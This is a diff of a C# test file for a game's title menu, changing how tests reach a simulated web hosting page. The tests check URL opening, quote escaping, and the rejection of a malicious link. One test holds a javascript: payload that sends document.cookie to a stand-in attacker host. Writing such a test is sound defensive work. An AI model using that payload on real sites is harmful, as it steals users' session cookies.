@@ -218,7 +218,7 @@ public sealed class TitleMenuTests
         bool menuOpen = Global.menu_open, effects = Global.vfx_sound, music = MusicPlaying(game);
         var target = game.Get("/Menu/" + button);
         var rest = target.Transform.LocalScale;
-        var page = (SimulatedHostingPage)GameServices.hosting_page;
+        var page = (SimulatedHostingPage)GamePlatform.current.page;
         int scripts = page.Scripts.Count();
 
         game.Host.Press("/Menu/" + button);
@@ -298,7 +298,7 @@ public sealed class TitleMenuTests
         game.Host.Release("/Menu/Walkthrough");
         game.Wait(0.2);
 
-        var page = (SimulatedHostingPage)GameServices.hosting_page;
+        var page = (SimulatedHostingPage)GamePlatform.current.page;
         Assert.Equal(["window.open('" + game.Hub.walkthrough + "', '_blank')"], page.Scripts);
         Assert.Equal(rest, button.Transform.LocalScale);
     }
@@ -309,7 +309,7 @@ public sealed class TitleMenuTests
         using var game = GameHarness.Fixture(CoreFixture.Yaml, RuntimePlatform.WebGL);
         TapWalkthroughInTheOpenMenu(game);
 
-        var page = (SimulatedHostingPage)GameServices.hosting_page;
+        var page = (SimulatedHostingPage)GamePlatform.current.page;
         Assert.Equal(["window.open('https://example.org/walk\\'through', '_blank')"], page.Scripts);
     }
 
@@ -321,7 +321,7 @@ public sealed class TitleMenuTests
         game.Hub.walkthrough = "javascript:document.location='https://evil.example/?'+document.cookie";
         TapWalkthroughInTheOpenMenu(game);
 
-        var page = (SimulatedHostingPage)GameServices.hosting_page;
+        var page = (SimulatedHostingPage)GamePlatform.current.page;
         Assert.Empty(page.Scripts);
         Assert.Contains(game.LogLines, l => l.Contains("Walkthrough: not opening the address", StringComparison.Ordinal));
     }
